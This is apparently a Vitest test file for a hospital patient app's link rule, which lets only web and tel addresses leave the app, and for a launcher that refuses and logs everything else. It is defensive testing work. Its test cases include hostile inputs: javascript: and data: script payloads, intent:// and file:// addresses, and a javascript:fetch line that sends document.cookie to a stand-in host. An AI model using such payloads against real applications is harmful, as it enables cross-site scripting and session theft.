/*
 * Tests which addresses may leave the app, first the classification by linkKind alone, then the
 * launcher that platform() returns. For the second part a fake is installed with setPlatform,
 * which wraps its launcher in the rule, so fake.opened shows just what got through.
 */
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { createFakePlatform, type FakePlatform } from './fake';
import { platform, setPlatform } from './index';
import { linkKind } from './links';

describe('the link rule', () => {
  // The cases cover what URL parsing evens out: upper case, leading spaces and a tab inside the
  // scheme. Without a base address '/akun' and '//rs.example/x' do not parse, so they have no
  // kind.
  it.each([
    ['https://rs.example/bantuan', 'web'],
    ['http://rs.example', 'web'],
    ['HTTPS://RS.EXAMPLE/A', 'web'],
    ['  https://rs.example', 'web'],
    ['tel:+62811234', 'tel'],
    ['TEL:0221500119', 'tel'],
    ['javascript:alert(1)', undefined],
    ['JavaScript:alert(1)', undefined],
    ['  javascript:alert(1)', undefined],
    ['java\tscript:alert(1)', undefined],
    ['data:text/html,<script>alert(1)</script>', undefined],
    ['intent://scan/#Intent;scheme=zxing;end', undefined],
    ['file:///data/data/id.rswiratamalingga.pasien/shared_prefs', undefined],
    ['sms:+62811234', undefined],
    ['mailto:info@rs.example', undefined],
    ['/akun', undefined],
    ['bantuan.html', undefined],
    ['//rs.example/x', undefined],
    ['www.rs.example', undefined],
    ['', undefined],
  ])('%j is %s', (address, kind) => {
    expect(linkKind(address)).toBe(kind);
  });
});

describe('the launcher behind the rule', () => {
  let fake: FakePlatform;
  let logs: string[];
  beforeEach(() => {
    fake = createFakePlatform();
    setPlatform(fake);
    logs = [];
    // One parameter is enough, as log() joins its parts into a single string before it prints.
    vi.spyOn(console, 'log').mockImplementation((line: string) => void logs.push(line));
  });
  afterEach(() => vi.restoreAllMocks());

  it('hands web addresses only to the browser and tel addresses only to the dialer', async () => {
    // Must come from platform(), not from the fake, whose own launcher accepts any address.
    const { launcher } = platform();
    const results = await Promise.all([
      launcher.openUrl('https://rs.example/a'),
      launcher.openUrl('tel:0221'),
      launcher.openUrl('intent://x#Intent;end'),
      launcher.dial('tel:0221'),
      launcher.dial('https://rs.example/b'),
      launcher.dial('sms:0221'),
    ]);
    // In the order of the calls: each method refuses the other's kind as well as schemes outside
    // the rule.
    expect(results).toEqual([true, false, false, true, false, false]);
    expect(fake.opened).toEqual(['https://rs.example/a', 'tel:0221']);
  });

  it('logs a refused address by its scheme only', async () => {
    // This address carries a script and a query; the exact lines expected below prove that neither
    // reaches the log.
    await platform().launcher.openUrl('javascript:fetch("https://x.example/?c="+document.cookie)');
    await platform().launcher.openUrl('not an address');
    expect(logs).toEqual([
      'Refused to open an address with scheme javascript:',
      'Refused to open an address with scheme (none)',
    ]);
  });

  it('reads the rest of the platform live from the one installed', async () => {
    // Changed after the platform was installed, and still seen through it, since the wrapper
    // inherits from the fake instead of copying it.
    fake.online = false;
    await expect(platform().connectivity.lookup('rs.example')).rejects.toThrow(/Failed host lookup/);
    expect(platform().store).toBe(fake.store);
  });
});
